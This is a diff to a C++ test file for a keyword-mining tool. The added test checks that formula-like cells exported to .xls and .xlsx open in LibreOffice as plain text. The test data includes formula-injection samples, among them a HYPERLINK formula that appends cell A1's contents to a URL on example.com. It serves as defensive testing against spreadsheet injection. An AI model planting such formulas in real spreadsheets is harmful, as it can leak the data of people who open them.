@@ -107,6 +107,21 @@ bool SpellsANumber(const std::string& text) {
     return end == text.c_str() + text.size() && text.find_first_of("eEinfINF") == text.npos;
 }
 
+// CSV filter options: text cells quoted (numbers bare), every cell as shown.
+constexpr const char* kQuotedTextsAsShown = "44,34,76,1,,0,true,true,true";
+
+// The lines of a CSV file, without their line ends.
+Strings CsvLines(const std::string& csv) {
+    Strings lines;
+    std::stringstream in(csv);
+    for (std::string line; std::getline(in, line);) {
+        if (!line.empty() && line.back() == '\r')
+            line.pop_back();
+        lines.push_back(line);
+    }
+    return lines;
+}
+
 // The list commands with LibreOffice at hand; skipped, saying so, where it is not installed.
 class LibreOfficeTest : public ListCommandsTest {
   protected:
@@ -187,15 +202,7 @@ TEST_F(LibreOfficeTest, LibreOfficeOpensTheWorkbookWithNumbersAsNumbersAndTextsE
     h.ui.SelectMenu(mw::kExportMinedExcelMenu);
     ASSERT_TRUE(fs::exists(exported));
 
-    // Text cells quoted, every cell as shown.
-    const std::string csv = ConvertToCsv(exported, "44,34,76,1,,0,true,true,true");
-    std::vector<std::string> lines;
-    std::stringstream in(csv);
-    for (std::string line; std::getline(in, line);) {
-        if (!line.empty() && line.back() == '\r')
-            line.pop_back();
-        lines.push_back(line);
-    }
+    const Strings lines = CsvLines(ConvertToCsv(exported, kQuotedTextsAsShown));
     EXPECT_EQ(lines, (Strings{
                          R"("序号","关键词","展现数","宝贝数量","点击率","转化率","出价",)"
                          R"("倍数| 直通车","倍数| 淘宝","竞争数")",
@@ -209,6 +216,55 @@ TEST_F(LibreOfficeTest, LibreOfficeOpensTheWorkbookWithNumbersAsNumbersAndTextsE
     auto book = ReadWorkbook(exported);
     ASSERT_TRUE(book.has_value());
     EXPECT_EQ(book->styles.at(static_cast<std::size_t>(book->cells["C2"].style)).fill, "FF008000");
+}
+
+// Cells a spreadsheet would take for formulas, beside numbers, exported in both formats: each one
+// the keyword of its own row, read back by LibreOffice with texts quoted and numbers bare.
+TEST_F(LibreOfficeTest, FormulaLikeCellsOpenAsTheirTextAndNumbersAsNumbersInBothFormats) {
+    const struct {
+        const char* cell;
+        const char* xls;  // the CSV field LibreOffice gives for the .xls document
+        const char* xlsx; // and for the workbook
+    } cases[] = {
+        {"=1+1", R"("=1+1")", R"("=1+1")"},
+        {R"x(=HYPERLINK("http://example.com/?"&A1,"点击"))x",
+         R"x("=HYPERLINK(""http://example.com/?""&A1,""点击"")")x",
+         R"x("=HYPERLINK(""http://example.com/?""&A1,""点击"")")x"},
+        {"=1+1 元", R"("=1+1 元")", R"("=1+1 元")"},
+        {"+1+1", R"("+1+1")", R"("+1+1")"},
+        {"-1+1", R"("-1+1")", R"("-1+1")"},
+        {"@SUM(1)", R"x("@SUM(1)")x", R"x("@SUM(1)")x"},
+        // The HTML reader drops the blanks before every cell's text.
+        {" =1+1", R"("=1+1")", R"(" =1+1")"},
+        {"-", R"("-")", R"("-")"},
+        {"-0.35", "-0.35", "-0.35"},
+        {"1000", "1000", "1000"},
+        {"+5", "5", R"("+5")"},
+        {"连衣裙", R"("连衣裙")", R"("连衣裙")"},
+    };
+    Table rows;
+    std::vector<int> all;
+    for (std::size_t n = 0; n < std::size(cases); ++n) {
+        rows.push_back({std::to_string(n + 1), cases[n].cell});
+        all.push_back(static_cast<int>(n));
+    }
+    FillMiningList(rows);
+    for (const SpreadsheetFormat format : {SpreadsheetFormat::Xls, SpreadsheetFormat::Xlsx}) {
+        const bool xls = format == SpreadsheetFormat::Xls;
+        SCOPED_TRACE(xls ? "xls" : "xlsx");
+        h.ui.SelectListRows(mw::kMiningList, all);
+        const std::string exported = folder.Path(xls ? "导出.xls" : "导出.xlsx");
+        h.ui.ScriptFileChoice(FileChoice{exported, xls ? kXlsFilterIndex : kXlsxFilterIndex});
+        h.ui.SelectMenu(mw::kExportMinedExcelMenu);
+        ASSERT_TRUE(fs::exists(exported));
+
+        const Strings lines = CsvLines(ConvertToCsv(exported, kQuotedTextsAsShown));
+        ASSERT_EQ(lines.size(), std::size(cases) + 1);
+        for (std::size_t n = 0; n < std::size(cases); ++n)
+            EXPECT_EQ(lines[n + 1], std::to_string(n + 1) + "," +
+                                        (xls ? cases[n].xls : cases[n].xlsx) + ",,,,,,,,")
+                << cases[n].cell;
+    }
 }
 
 } // namespace
